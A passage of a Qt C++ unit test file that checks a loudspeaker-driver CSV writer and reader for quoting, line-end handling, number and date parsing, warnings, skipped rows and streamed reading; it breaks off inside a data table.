/*
 * Checks the driver CSV writer and readers against each other and against fixed expectations.
 * Records built by richRecord are written with driversToCsv and read back through parseDriversCsv,
 * while data-driven slots pin quoting, cell splitting, header matching, number and date reading,
 * warnings, left-out rows and refusals. readDriversCsv reads a QTextStream in pieces of a given
 * size and asks a keepGoing callback between them. streamedExpectation and streamedResult reduce
 * both readers to string lists, so every piece size must match the whole-text reading. Byte-level
 * slots feed QBuffer streams to check per-line UTF-8 or Windows-1252 decoding, and writeDriversCsv
 * is checked for batch progress and stopping.
 */
#include "DriverCsv.h"
#include "TestSupport.h"

#include <QApplication>
#include <QBuffer>
#include <QRandomGenerator>
#include <QTextStream>

#include <cmath>
#include <functional>

namespace {

// The exact first line of every export: 36 names in file order, so id is cell 0, fs cell 6 and f3
// cell 14, positions other slots index directly. It ends in LF, so an export of no drivers is this
// text alone.
const QString fileHeader = QStringLiteral(
    "id,make,model,date,measured_by,Re,fs,Zmax,f1,f2,deltaM_kg,fo,Dd_m,Zmin,f3,Z12,R0,Qms,Qes,"
    "Qts,mms_kg,Rms,BL,Cms,Sd_m2,Vas_m3,Le,Znom,fLe,KLe,Xmax_mm,Xlim_mm,Pe,Hg_mm,Vd_cm3,notes\n");

// The 30 number members in file order, for comparing what the file carries.
double DriverRecord::*const carriedNumbers[] = {
    &DriverRecord::Re,   &DriverRecord::fs,      &DriverRecord::Zmax, &DriverRecord::f1,
    &DriverRecord::f2,   &DriverRecord::delta_m, &DriverRecord::fo,   &DriverRecord::Dd,
    &DriverRecord::Zmin, &DriverRecord::f3,      &DriverRecord::Z12,  &DriverRecord::R0,
    &DriverRecord::Qms,  &DriverRecord::Qes,     &DriverRecord::Qts,  &DriverRecord::mms,
    &DriverRecord::Rms,  &DriverRecord::BL,      &DriverRecord::Cms,  &DriverRecord::Sd,
    &DriverRecord::Vas,  &DriverRecord::Le,      &DriverRecord::Znom, &DriverRecord::fLe,
    &DriverRecord::KLe,  &DriverRecord::Xmax,    &DriverRecord::Xlim, &DriverRecord::Pe,
    &DriverRecord::Hg,   &DriverRecord::Vd,
};

// Numbers with more digits than the file keeps, over many magnitudes.
DriverRecord richRecord(int seed)
{
    DriverRecord r;
    // The file's id cell is never read back, so roundTripKeepsEveryCarriedColumn expects -1
    // whatever id is set here.
    r.id = 100 + seed;
    // The make holds a comma, quotes and a non-ASCII letter, which forces the writer to quote and
    // double, and the reader to undo both.
    r.make = QStringLiteral("Mäker, \"Pro\" %1").arg(seed);
    // A model ending in a quote checks that a quote at the end of a quoted cell is doubled rather
    // than taken as the closing one.
    r.model = QStringLiteral("W%1 8\"").arg(seed);
    // Seed 0 gives 2020-02-29, a leap day; seeds 1 and 2 give 2021-02-28 and 2022-02-27, so every
    // seed this file uses makes a real date.
    r.date_measured = QDate(2020 + seed, 2, 29 - seed);
    r.measured_by = QStringLiteral("Bench ß");
    // CR LF inside the notes and blanks on both sides check that quoted line ends survive and that
    // notes are not trimmed.
    r.notes = QStringLiteral("  line one\r\nline two, \"quoted\"  ");
    // Below 0.1, the least any datasheet field takes in the record's unit.
    double x = std::acos(-1.0) * (seed + 1);
    // Each member gets x times a power of ten; the exponent walks -9, -6, -3, -8, -5, -2, -7, -4
    // and then repeats, so the 30 members spread over eight magnitudes.
    int exponent = -9;
    for (double DriverRecord::*member : carriedNumbers) {
        // The member pointer lets one loop fill every carried number in file order, the same order
        // resultLines and the round trip compare them in.
        r.*member = x * std::pow(10.0, exponent);
        // fmod keeps x in [1/3, 9.7 + 1/3), so each member gets different digits while the
        // mantissa stays one or two digits before the point.
        x = std::fmod(x * 7.3, 9.7) + 1.0 / 3.0;
        // Worked step: from -9, (-9 + 12) % 8 is 3, giving -6; from -2, 10 % 8 is 2, giving -7.
        // The +12 keeps the left operand of % positive.
        exponent = -9 + (exponent + 12) % 8; // -9 … -2
    }
    // values the file does not carry
    r.fs_verify = 41.1;
    // Each of these is set away from its default, so the round trip can tell a value read from the
    // file from one left at the default.
    r.spl = 88;
    r.v_meas = 2.83;
    r.r_series = 100;
    r.voltage_mode = 1;
    r.is_dvc = true;
    r.dvc_wiring = 1;
    // Both bit sets get a bit, so a reader that copied either one would show in the round trip's
    // comparison against zero.
    r.field_origins = FieldBit::Derived;
    r.user_entered_fields = FieldBit::Re;
    return r;
}

// Formats a warning as line|column|value|problem, with the problem worded by csvProblemText; the
// expected warnings in the data slots are written in this form, for example "2|re|-3|is negative".
QString warningText(const CsvWarning& w)
{
    return QStringLiteral("%1|%2|%3|%4")
        .arg(QString::number(w.line), w.column, w.value, csvProblemText(w));
}

// "line|reason", or "line-last line|reason" for a row over several lines.
QString skippedText(const CsvSkippedRow& s)
{
    const QString lines = s.lastLine == s.line
                              ? QString::number(s.line)
                              : QStringLiteral("%1-%2").arg(s.line).arg(s.lastLine);
    return lines + QLatin1Char('|') + s.reason;
}

// Everything a reading gives but the line numbers, for comparing two readings.
QStringList resultLines(const CsvImportResult& result)
{
    // The first entry sums the outcome: success, the error text and whether the reading was
    // stopped; streamedExpectation replaces exactly this entry.
    QStringList out{QStringLiteral("ok %1 %2 cancelled %3")
                        .arg(result.ok)
                        .arg(result.error)
                        .arg(result.cancelled)};
    // Unknown columns are listed with the known name each resembles, so a reader that matched
    // headers differently would show here.
    for (const CsvUnknownColumn& c : result.unknownColumns)
        out << QStringLiteral("unknown %1|%2").arg(c.name, c.resembles);
    // Each driver becomes one entry of its texts, its ISO date and all 30 carried numbers at 17
    // significant digits, enough to tell any two different doubles apart, so the two readings must
    // agree to the last bit.
    for (const DriverRecord& r : result.drivers) {
        QStringList numbers;
        for (double DriverRecord::*member : carriedNumbers)
            numbers << QString::number(r.*member, 'g', 17);
        out << QStringList{r.make,
                           r.model,
                           r.measured_by,
                           r.notes,
                           r.date_measured.toString(Qt::ISODate),
                           numbers.join(' ')}
                   .join('|');
    }
    // Warnings and left-out rows drop their line numbers here; resultLineNumbers collects them
    // separately, because a folded text counts lines differently while its content is the same.
    for (const CsvWarning& w : result.warnings)
        out << QStringLiteral("warning %1|%2|%3").arg(w.column, w.value, csvProblemText(w));
    // Only the reason is kept for a left-out row, its lines go to resultLineNumbers.
    for (const CsvSkippedRow& s : result.skipped)
        out << QStringLiteral("skipped ") + s.reason;
    return out;
}

// The lines a reading names: the header's, then each warning's and each
// left-out row's.
QList<int> resultLineNumbers(const CsvImportResult& result)
{
    // The header's line comes first, then each warning's line in order, then each left-out row's
    // first line, so any shift in counting changes the list.
    QList<int> out{result.headerLine};
    for (const CsvWarning& w : result.warnings)
        out << w.line;
    for (const CsvSkippedRow& s : result.skipped)
        out << s.line;
    return out;
}

// What a streamed reading of text must give: the reading of the whole text
// once CR LF is LF, but with the lines of the text as it is (folding
// "\r\r\n" would join two line ends into one).
QStringList streamedExpectation(const QString& text)
{
    QString joined = text;
    // Folding first makes both readings split the same cells: a stream reader that gets a CR at
    // the end of one piece and its LF at the start of the next must still treat them as one line
    // end.
    joined.replace(QLatin1String("\r\n"), QLatin1String("\n"));
    // Every entry but the line numbers comes from the folded text.
    QStringList out = resultLines(::parseDriversCsv(joined));
    // An error names the line of the text as it is.
    out.first() = resultLines(::parseDriversCsv(text)).first();
    // Line numbers come from the unfolded text: in "\r\r\n" the lone CR and the CR LF end two
    // lines, while folding leaves "\r\n", one line end, which would put every later line one
    // earlier.
    for (const int line : resultLineNumbers(::parseDriversCsv(text)))
        out << QString::number(line);
    return out;
}

QStringList streamedResult(const QString& text, qint64 piece)
{
    // QTextStream takes a non-const QString pointer, so the const text is copied into source
    // before the stream is opened on it.
    QString source = text;
    QTextStream in(&source, QIODevice::ReadOnly);
    // No keepGoing is given, so nothing stops the reading early; piece is how many characters the
    // reader takes from the stream at a time.
    const CsvImportResult result = ::readDriversCsv(in, {}, piece);
    QStringList out = resultLines(result);
    // Line numbers are appended after the content in the same order streamedExpectation uses, so
    // one list comparison checks both.
    for (const int line : resultLineNumbers(result))
        out << QString::number(line);
    return out;
}

// A data row under the minimal header "make,model,Re,fs,Qts".
QString minimal(const QString& rows)
{
    // The five columns are the ones a reading needs; missing any of them refuses the file, as the
    // qts and make rows of parseDriversCsv_data show.
    return QStringLiteral("make,model,Re,fs,Qts\n") + rows;
}

} // namespace

// Each private slot is a Qt Test case; a slot ending in _data fills the table its twin reads with
// QFETCH, and the twin runs once per row.
class TestDriverCsv : public QObject {
    Q_OBJECT

private slots:
    void headerIsTheFixedLiteral()
    {
        // An empty list must give exactly the header, and a list of one must start with it, so a
        // renamed, reordered or added column fails here before any round trip.
        QCOMPARE(driversToCsv({}), fileHeader);
        QVERIFY(driversToCsv({richRecord(1)}).startsWith(fileHeader));
    }

    void roundTripKeepsEveryCarriedColumn()
    {
        // Three seeds give different dates, mantissas and texts; comparing them by index also
        // shows that rows keep their file order.
        const QList<DriverRecord> written = {richRecord(0), richRecord(1), richRecord(2)};
        const CsvImportResult read = ::parseDriversCsv(driversToCsv(written));
        QVERIFY(read.ok);
        QVERIFY(read.error.isEmpty());
        // value(0) gives a default warning on an empty list, so the failure text can be built even
        // when the check passes.
        QVERIFY2(read.warnings.isEmpty(), qPrintable(warningText(read.warnings.value(0))));
        QCOMPARE(read.drivers.size(), written.size());
        for (int i = 0; i < written.size(); ++i) {
            const DriverRecord& w = written.at(i);
            const DriverRecord& r = read.drivers.at(i);
            QCOMPARE(r.make, w.make);
            QCOMPARE(r.model, w.model);
            QCOMPARE(r.date_measured, w.date_measured);
            QCOMPARE(r.measured_by, w.measured_by);
            // notes are not trimmed, so even the surrounding blanks come back
            QCOMPARE(r.notes, w.notes);
            // Every carried number is compared within a small tolerance because the writer keeps
            // 15 significant digits while richRecord's values carry about 17.
            for (double DriverRecord::*member : carriedNumbers)
                COMPARE_NEAR(r.*member, w.*member, 1e-14, 0);

            // what the file does not carry comes back as the defaults
            const DriverRecord defaults;
            // -1 for id and zeros for the other fields are checked as literals, while v_meas and
            // r_series are compared with a default-built record, whatever its initializers hold.
            QCOMPARE(r.id, -1);
            QCOMPARE(r.fs_verify, 0.0);
            QCOMPARE(r.spl, 0.0);
            QCOMPARE(r.v_meas, defaults.v_meas);
            QCOMPARE(r.r_series, defaults.r_series);
            QCOMPARE(r.voltage_mode, 0);
            QCOMPARE(r.is_dvc, false);
            QCOMPARE(r.dvc_wiring, 0);
            // field_origins and user_entered_fields were both set in richRecord, so zero here
            // shows the reader starts from no origin bits.
            QCOMPARE(r.field_origins, qint64(0));
            QCOMPARE(r.user_entered_fields, qint64(0));
        }
    }

    void roundTripEdges_data()
    {
        // Each row gives make, model and measured_by to write, what each must read back as, and
        // how many drivers the reading keeps.
        QTest::addColumn<QString>("make");
        QTest::addColumn<QString>("model");
        QTest::addColumn<QString>("by");
        QTest::addColumn<QString>("wantMake");
        QTest::addColumn<QString>("wantModel");
        QTest::addColumn<QString>("wantBy");
        QTest::addColumn<int>("rows");
        QTest::newRow("blanks around texts are trimmed") << " Aldenmoor "
                                                         << "\tAM18 "
                                                         << " me "
                                                         << "Aldenmoor"
                                                         << "AM18"
                                                         << "me" << 1;
        // A driver without a make would not be valid.
        QTest::newRow("empty make, left out") << ""
                                              << "X1"
                                              << ""
                                              << ""
                                              << ""
                                              << "" << 0;
        // With make and model both empty the reading keeps no driver and, as roundTripEdges
        // checks, raises no warning.
        QTest::newRow("empty make and model skipped") << ""
                                                      << ""
                                                      << "me"
                                                      << ""
                                                      << ""
                                                      << "" << 0;
        // The writer quotes a model with a line feed, and the reader must give it back as one cell
        // with the line feed kept, not split the row.
        QTest::newRow("line break in model") << "A"
                                             << "B\nC"
                                             << ""
                                             << "A"
                                             << "B\nC"
                                             << "" << 1;
    }
    void roundTripEdges()
    {
        QFETCH(QString, make);
        QFETCH(QString, model);
        QFETCH(QString, by);
        QFETCH(QString, wantMake);
        QFETCH(QString, wantModel);
        QFETCH(QString, wantBy);
        QFETCH(int, rows);
        DriverRecord r;
        r.make = make;
        r.model = model;
        r.measured_by = by;
        // fs is set because a row without a positive fs is left out; 40 keeps the row alive, so
        // only make and model decide whether it stays.
        r.fs = 40;
        const CsvImportResult read = ::parseDriversCsv(driversToCsv({r}));
        QVERIFY(read.ok);
        QVERIFY(read.warnings.isEmpty());
        QCOMPARE(read.drivers.size(), rows);
        // With no driver read there is nothing more to compare.
        if (rows == 0)
            return;
        // A surviving row must give its texts back trimmed, as wantMake, wantModel and wantBy say.
        const DriverRecord& back = read.drivers.first();
        QCOMPARE(back.make, wantMake);
        QCOMPARE(back.model, wantModel);
        QCOMPARE(back.measured_by, wantBy);
        // The database refuses NULL make or model; empty must stay a string.
        QVERIFY(!back.make.isNull());
        QVERIFY(!back.model.isNull());
        // a null date is written empty and read back as no date, silently
        QVERIFY(back.date_measured.isNull());
    }

    void numbersAreWrittenWithFifteenDigits_data()
    {
        QTest::addColumn<double>("value");
        QTest::addColumn<QString>("text");
        // Rows pin the number form: up to 15 significant digits, no trailing zeros, and exponent
        // notation with a sign and at least two exponent digits for very small and very large
        // values.
        QTest::newRow("zero") << 0.0 << "0";
        QTest::newRow("one third") << 1.0 / 3.0 << "0.333333333333333";
        QTest::newRow("small") << 4.7e-5 << "4.7e-05";
        QTest::newRow("negative") << -2.5 << "-2.5";
        QTest::newRow("large") << 1.5e20 << "1.5e+20";
    }
    void numbersAreWrittenWithFifteenDigits()
    {
        QFETCH(double, value);
        QFETCH(QString, text);
        DriverRecord r;
        r.make = QStringLiteral("M");
        r.model = QStringLiteral("X");
        r.fs = value;
        const QStringList cells = driversToCsv({r}).split(QLatin1Char('\n')).at(1).split(',');
        // 36 cells show a fully written row: the five leading fields, 30 numbers and notes.
        QCOMPARE(cells.size(), 36);
        // Cell 6 is fs: id, make, model, date, measured_by, Re, fs.
        QCOMPARE(cells.at(6), text);
    }

    void csvEscape_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("written");
        // Only comma, double quote, LF and CR make csvEscape quote a field, and a quote inside is
        // doubled; a lone quote therefore becomes four characters: opening, doubled pair, closing.
        QTest::newRow("empty") << ""
                               << "";
        QTest::newRow("plain") << "Marlow-Tern"
                               << "Marlow-Tern";
        // Blanks alone never cause quoting, so a field keeps its leading and trailing blanks as
        // written.
        QTest::newRow("blanks alone stay unquoted") << "  a b  "
                                                    << "  a b  ";
        QTest::newRow("comma") << "Hollin, Vale"
                               << "\"Hollin, Vale\"";
        QTest::newRow("quote doubled") << "8\" woofer"
                                       << "\"8\"\" woofer\"";
        QTest::newRow("only a quote") << "\""
                                      << "\"\"\"\"";
        QTest::newRow("line feed") << "a\nb"
                                   << "\"a\nb\"";
        QTest::newRow("carriage return") << "a\rb"
                                         << "\"a\rb\"";
        // A semicolon is no separator in this format, so it stays plain.
        QTest::newRow("semicolon is plain") << "a;b"
                                            << "a;b";
    }
    void csvEscape()
    {
        QFETCH(QString, field);
        QFETCH(QString, written);
        // The global csvEscape is called with :: because the slot has the same name.
        QCOMPARE(::csvEscape(field), written);
    }

    void parseCsvRows_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QList<QStringList>>("rows");
        using Rows = QList<QStringList>;
        // Rows pin the low-level splitter: which line ends end rows, which rows are dropped and
        // when a quote opens quoting.
        QTest::newRow("LF") << "a,b\nc,d\n" << Rows{{"a", "b"}, {"c", "d"}};
        QTest::newRow("no final line end") << "a,b\nc,d" << Rows{{"a", "b"}, {"c", "d"}};
        QTest::newRow("CRLF") << "a,b\r\nc,d\r\n" << Rows{{"a", "b"}, {"c", "d"}};
        // A lone CR ends a row exactly as LF does.
        QTest::newRow("lone CR") << "a,b\rc,d\r" << Rows{{"a", "b"}, {"c", "d"}};
        // In "a\r\rb" the second CR ends an empty line, which is dropped with the other blank
        // rows, leaving two rows.
        QTest::newRow("CR CR is a blank row") << "a\r\rb" << Rows{{"a"}, {"b"}};
        // Rows of blanks or tabs only are dropped, yet " a" keeps its leading blank: the splitter
        // does not trim cells.
        QTest::newRow("blank and white rows dropped") << "\n a\n\n   \n\t\nb\n"
                                                      << Rows{{" a"}, {"b"}};
        // Commas alone make cells, even empty ones, so such a row stays.
        QTest::newRow("commas only make a row") << ",,\n" << Rows{{"", "", ""}};
        QTest::newRow("trailing comma") << "a,\n" << Rows{{"a", ""}};
        QTest::newRow("quoted comma") << "\"a,b\",c" << Rows{{"a,b", "c"}};
        QTest::newRow("doubled quotes") << "\"say \"\"hi\"\"\",x" << Rows{{"say \"hi\"", "x"}};
        // A quote opens quoting only as a cell's first character; anywhere else it is plain text
        // and the comma still splits.
        QTest::newRow("quotes mid-cell are text") << "ab\"c,d\"e,f" << Rows{{"ab\"c", "d\"e", "f"}};
        // After the quoted a closes, the b, the quote and the c that follow are kept as text,
        // giving the cell ab"c.
        QTest::newRow("quote after a closing quote is text")
            << "\"a\"b\"c,d" << Rows{{"ab\"c", "d"}};
        // A blank before the quote means the cell does not begin with it, so the comma inside is a
        // separator.
        QTest::newRow("quote after a blank is text") << "a, \"b,c\"" << Rows{{"a", " \"b", "c\""}};
        QTest::newRow("quote ending an unquoted cell") << "8\",x\ny" << Rows{{"8\"", "x"}, {"y"}};
        // CR LF inside quotes stays in the cell as it was written.
        QTest::newRow("quoted line ends kept") << "\"x\r\ny\",z\n" << Rows{{"x\r\ny", "z"}};
        QTest::newRow("quote closes at end of text") << "a,\"b\"" << Rows{{"a", "b"}};
        // A quote that never closes takes the rest of the text, line ends and commas included,
        // into one cell; parseDriversCsv refuses such a file, but this splitter returns the cell.
        QTest::newRow("unterminated quote runs to the end")
            << "a,\"open\nrest,more" << Rows{{"a", "open\nrest,more"}};
        // A row whose only cell is a quoted empty string counts as blank and is dropped.
        QTest::newRow("empty quoted cell alone is blank") << "\"\"\nx" << Rows{{"x"}};
        QTest::newRow("empty text") << "" << Rows{};
        // Doubling only means a quote inside quoting; outside it both quotes stay as text.
        QTest::newRow("doubled quote outside quoting is text") << "a\"\"b" << Rows{{"a\"\"b"}};
    }
    void parseCsvRows()
    {
        QFETCH(QString, text);
        QFETCH(QList<QStringList>, rows);
        // The global parseCsvRows is called with :: because the slot has the same name.
        QCOMPARE(::parseCsvRows(text), rows);
    }

    // Reading a file as it streams in gives what reading its whole text
    // gives once CR LF is LF, wherever the pieces happen to end: inside a
    // quoted cell, between a CR and its LF, between two quotes.
    void streamedReadingMatchesWholeText_data()
    {
        QTest::addColumn<QString>("text");
        // The header ends in CR LF and adds notes and date, so line ends, quoting and dates are
        // all cut by pieces.
        const QString header = QStringLiteral("make,model,Re,fs,Qts,notes,date\r\n");
        QTest::newRow("CRLF rows") << header + "A,B,6,40,0.4,n,2023-05-07\r\nC,D,7,41,0.5,,\r\n";
        QTest::newRow("CRLF inside quotes")
            << header + "A,B,6,40,0.4,\"one\r\ntwo\r\n\",2023-05-07\r\n";
        // Lone CRs end rows and also sit inside a quoted note, where they must stay.
        QTest::newRow("lone CRs") << header + "A,B,6,40,0.4,\"x\ry\"\rC,D,7,41,0.5,\r\r\n";
        // CR CR LF both inside quotes and as a row end is the case where folding and line counting
        // diverge.
        QTest::newRow("CR CR LF") << header + "A,B,6,40,0.4,\"a\r\r\nb\"\r\r\n";
        QTest::newRow("doubled quotes") << header + "\"Say \"\"hi\"\"\",B,6,40,0.4,\"\"\"\"\"\n";
        // A last CR is a whole line end, which a stream reader can only know once the text ends
        // without an LF.
        QTest::newRow("ends in a CR") << header + "A,B,6,40,0.4,x\r";
        // An unclosed quote at the end must give the same refusal from the stream as from the
        // whole text.
        QTest::newRow("ends in an open quote") << header + "A,B,6,40,0.4,\"open\r\nrest";
        // Rows that do not match the header, cells that cannot be read and a date not in ISO form
        // put warnings and left-out rows into one text, so their lines are compared across piece
        // sizes too.
        QTest::newRow("warnings and skipped rows")
            << header + "A,B,six,40,0.4\r\n,,,,\r\nC,,6,x,0.4\r\nD,E,6,40,0.4,,07.05.2023";
        // A missing required column must give the same error whether read whole or in pieces.
        QTest::newRow("missing column") << QStringLiteral("make,model,fs\r\nA,B,40\r\n");
        QTest::newRow("empty") << QString();
        // 300 rows, each with a comma inside a quoted model and CR LF inside a quoted note, give a
        // text long enough that small pieces cut through quoted cells many times.
        QString many = header;
        for (int i = 0; i < 300; ++i)
            many += QStringLiteral("M%1,\"W, %1\",6.%1,4%1.5,0.%1,\"l\r\n%1\",\r\n").arg(i);
        QTest::newRow("many rows") << many;
    }
    void streamedReadingMatchesWholeText()
    {
        QFETCH(QString, text);
        const QStringList expected = streamedExpectation(text);
        // Pieces of 1 to 7 characters put a boundary at every position; 64 cuts mid-row; 1 << 16
        // reads most of these texts in one piece, so both cut and uncut paths are compared.
        for (const qint64 piece : {1, 2, 3, 7, 64, 1 << 16}) {
            const QStringList streamed = streamedResult(text, piece);
            // The message shows the piece size and both lists, one entry per line, so the first
            // differing entry can be found.
            if (streamed != expected)
                QFAIL(qPrintable(QStringLiteral("pieces of %1 characters:\n%2\ninstead of\n%3")
                                     .arg(piece)
                                     .arg(streamed.join('\n'), expected.join('\n'))));
        }
    }

    // The same over texts made of nothing but the characters that mean
    // something, where the corners meet most often.
    void streamedReadingMatchesOnRandomTexts()
    {
        // A letter, a digit and the four characters that steer splitting only, so texts of up to
        // 39 random characters often hit CR LF splits, doubled quotes and unclosed quotes.
        const char alphabet[] = {'a', '1', ',', '"', '\r', '\n'};
        // A fixed seed makes every run draw the same 3000 texts, so a failure repeats.
        QRandomGenerator random(20261216);
        for (int n = 0; n < 3000; ++n) {
            // The header alone has the notes column, so random cells after it can fill a row of
            // six.
            QString text = QStringLiteral("make,model,Re,fs,Qts,notes\n");
            const int length = random.bounded(40);
            for (int i = 0; i < length; ++i)
                text += QLatin1Char(alphabet[random.bounded(int(sizeof alphabet))]);
            const QStringList expected = streamedExpectation(text);
            for (const qint64 piece : {1, 2, 5}) {
                const QStringList streamed = streamedResult(text, piece);
                // On failure the text is percent-encoded so CR, LF and quotes show in the message.
                if (streamed != expected)
                    QFAIL(qPrintable(
                        QStringLiteral("pieces of %1 characters differ on %2:\n%3\ninstead of\n%4")
                            .arg(piece)
                            .arg(QString::fromLatin1(text.toLatin1().toPercentEncoding()),
                                 streamed.join('\n'), expected.join('\n'))));
            }
        }
    }

    // Plain decimals are read on a fast path; it must agree with the
    // general reading on every form, and leave the others to it. Zmax has
    // no field on the datasheet page, so only below 0 is out of its range.
    void numberForms_data()
    {
        QTest::addColumn<QString>("cell");
        for (const char* form : {"40",
                                 "-0",
                                 "0.1",
                                 ".5",
                                 "5.",
                                 "-.5",
                                 "1e5",
                                 "1E-5",
                                 "1e+5",
                                 "+5",
                                 "1e400",
                                 "4e-320",
                                 "1.7976931348623157e308",
                                 "9007199254740993",
                                 "1.2.3",
                                 "--1",
                                 "-",
                                 ".",
                                 "e5",
                                 "1e",
                                 "1,5",
                                 "0x10",
                                 "nan",
                                 "inf",
                                 "١٢",
                                 "1 2",
                                 "3.141592653589793238462643383279"})
            QTest::newRow(form) << QString::fromUtf8(form);
    }
    void numberForms()
    {
        QFETCH(QString, cell);
        bool ok = false;
        const double general = cell.toDouble(&ok);
        // The cell is quoted so "1,5" and "1 2" reach the number reader as one cell; Zmax has no
        // upper limit and its problems only warn, so the row always stays.
        const CsvImportResult result = ::parseDriversCsv(
            QStringLiteral("make,model,Re,fs,Qts,Zmax\nA,B,6,40,0.4,\"%1\"").arg(cell));
        QCOMPARE(result.drivers.size(), 1);
        const double read = result.drivers.first().Zmax;
        if (ok && std::isfinite(general) && !(general < 0)) {
            QCOMPARE(result.warnings.size(), 0);
            // The 17-digit texts match only when the two doubles are the same value, and they also
            // tell -0 from 0.
            QCOMPARE(QString::number(read, 'g', 17), QString::number(general, 'g', 17));
            // signbit shows -0 keeps its sign through the fast path.
            QCOMPARE(std::signbit(read), std::signbit(general));
        } else {
            // Anything else raises one warning: Negative for a finite number below zero,
            // Unreadable otherwise, and Zmax stays 0.
            QCOMPARE(result.warnings.size(), 1);
            QCOMPARE(result.warnings.first().problem,
                     ok && std::isfinite(general) ? CsvWarning::Negative : CsvWarning::Unreadable);
            QCOMPARE(read, 0.0);
        }
    }

    void parseDriversCsv_data()
    {
        // Each row gives a text, whether it reads, its error, the fs of each driver kept in order,
        // the warnings and the left-out rows.
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("ok");
        QTest::addColumn<QString>("error");
        QTest::addColumn<QList<double>>("fs");
        QTest::addColumn<QStringList>("warnings");
        QTest::addColumn<QStringList>("skipped");
        // The refusal for a missing required column; arg fills in the lowercase name the reader
        // looks for.
        const QString missing = QStringLiteral("Column '%1' not found in CSV header.\n"
                                               "Expected format matches Corvane Export CSV.");
        using D = QList<double>;
        using S = QStringList;

        // An empty text is refused outright, unlike a header with no rows.
        QTest::newRow("empty") << "" << false << "File is empty." << D{} << S{} << S{};
        // Lines of blanks only count as empty too.
        QTest::newRow("blank lines only") << "\n  \r\n\n"
                                          << false << "File is empty." << D{} << S{} << S{};
        // A header without rows reads fine and gives no drivers.
        QTest::newRow("header only") << minimal("") << true << "" << D{} << S{} << S{};
        QTest::newRow("qts missing")
            << "make,model,Re,fs\nA,B,6,40" << false << missing.arg("qts") << D{} << S{} << S{};
        // With both make and qts absent, make is the one named.
        QTest::newRow("make and qts missing: make named first")
            << "model,Re,fs\nB,6,40" << false << missing.arg("make") << D{} << S{} << S{};
        // Header names match in any case and with blanks around them, and columns may come in any
        // order.
        QTest::newRow("any case and order, blanks around names")
            << " QTS ,Fs,  RE ,MODEL,Make\n0.4,41.5,6.1,M,Mk" << true << "" << D{41.5} << S{}
            << S{};
        // A name given twice takes its value from the rightmost cell: 20, not 10.
        QTest::newRow("duplicate column: rightmost wins")
            << "make,model,fs,Re,Qts,fs\nA,B,10,6,0.4,20" << true << "" << D{20} << S{} << S{};
        // Columns the reader does not know are passed over, and their cells are not read.
        QTest::newRow("unknown columns ignored")
            << "colour,make,model,Re,fs,Qts\nred,A,B,6,33,0.4" << true << "" << D{33} << S{} << S{};
        // Blanks around a number are trimmed before it is read.
        QTest::newRow("blanks around a number")
            << minimal("A,B,6, 12.5 ,0.4") << true << "" << D{12.5} << S{} << S{};
        QTest::newRow("exponent") << minimal("A,B,6,4.1e1,0.4") << true << "" << D{41} << S{}
                                  << S{};
        // nan and -inf are unreadable; Re and Qts stay 0, and the row stays because fs is fine.
        QTest::newRow("nan and -inf are unreadable")
            << minimal("A,B,nan,40,-inf") << true << "" << D{40}
            << S{"2|re|nan|could not be read", "2|qts|-inf|could not be read"} << S{};
        // A negative Re is imported as 0 with a warning; only fs leaves the row out.
        QTest::newRow("negative imported as empty")
            << minimal("A,B,-3,40,0.4") << true << "" << D{40} << S{"2|re|-3|is negative"} << S{};
        // A row of 4 cells under 5 names is left out with both counts.
        QTest::newRow("short row is left out") << minimal("A,B,6,40\n") << true << "" << D{} << S{}
                                               << S{"2|4 cells, but the header has 5"};
        QTest::newRow("skipped row keeps its line")
            << minimal(",,1,1,1\nA,B,x,40,0.4") << true << "" << D{40}
            << S{"3|re|x|could not be read"} << S{};
        QTest::newRow("blank lines count as lines")
            << minimal("A,B,6,40,0.4\n\n  \nC,D,y,40,0.4") << true << "" << D{40, 40}
            << S{"5|re|y|could not be read"} << S{};
        // Warnings of one row come date first, then re and qts; columns are named in lowercase.
        QTest::newRow("warnings follow header order, date first")
            << "fs,date,make,model,Re,Qts\n40,1.2.2024,A,B,r,q" << true << "" << D{40}
            << S{"2|date|1.2.2024|is not a date of the form 2024-05-01", "2|re|r|could not be read",
                 "2|qts|q|could not be read"}
            << S{};
        // Even a cell in the id column that is no number raises nothing, since it is never read.
        QTest::newRow("id cell is never read")
            << "id,make,model,Re,fs,Qts\nnot-a-number,A,B,6,40,0.4" << true << "" << D{40} << S{}
            << S{};

        // A driver that would not be valid is left out, with the reason.
        QTest::newRow("letters in fs of row 2")
            << minimal("A,B,6,40,0.4\nC,D,6,abc,0.4") << true << "" << D{40} << S{}
            << S{"3|fs \"abc\" could not be read"};
        // fs decides whether a row stays: a row is left out unless fs reads as a number above zero
        // within its limit; nan and inf count as unreadable.
        QTest::newRow("nan in fs") << minimal("A,B,6,nan,0.4") << true << "" << D{} << S{}
                                   << S{"2|fs \"nan\" could not be read"};
        QTest::newRow("inf in fs") << minimal("A,B,6,inf,0.4") << true << "" << D{} << S{}
                                   << S{"2|fs \"inf\" could not be read"};
        // Quoted, "1,5" stays one cell, and a decimal comma does not read as a number.
        QTest::newRow("decimal comma in fs") << minimal("A,B,6,\"1,5\",0.4") << true << "" << D{}
                                             << S{} << S{"2|fs \"1,5\" could not be read"};
        // Empty and zero fs share the reason "must be > 0"; a negative one names its value in Hz.
        QTest::newRow("empty fs") << minimal("A,B,6,,0.4") << true << "" << D{} << S{}
                                  << S{"2|fs must be > 0"};
        QTest::newRow("zero fs") << minimal("A,B,6,0,0.4") << true << "" << D{} << S{}
                                 << S{"2|fs must be > 0"};
        QTest::newRow("negative fs")
            << minimal("A,B,6,-3,0.4") << true << "" << D{} << S{} << S{"2|fs -3 Hz is negative"};
        // Two cells under five names: the count reason comes before any fs check.
        QTest::newRow("short row without fs")
            << minimal("A,B\n") << true << "" << D{} << S{} << S{"2|2 cells, but the header has 5"};
        // A file cut off while it was written or copied: "30.5" may have been
        // cut to "30", so the row is left out, not stored as a driver of fs 30.
        const QString cutShort = QStringLiteral(
            "the last line has no line break and %1 cells, but the header has 5: the file may "
            "have been cut short");
        QTest::newRow("last line cut short") << minimal("A,B,6,40,0.4\nC,D,6,30") << true << ""
                                             << D{40} << S{} << S{"3|" + cutShort.arg(4)};
        QTest::newRow("last line cut short after its make")
            << minimal("A,B,6,40,0.4\n\nC") << true << "" << D{40} << S{}
            << S{"4|" + cutShort.arg(1)};
        QTest::newRow("last line cut short inside a quoted cell that closed")
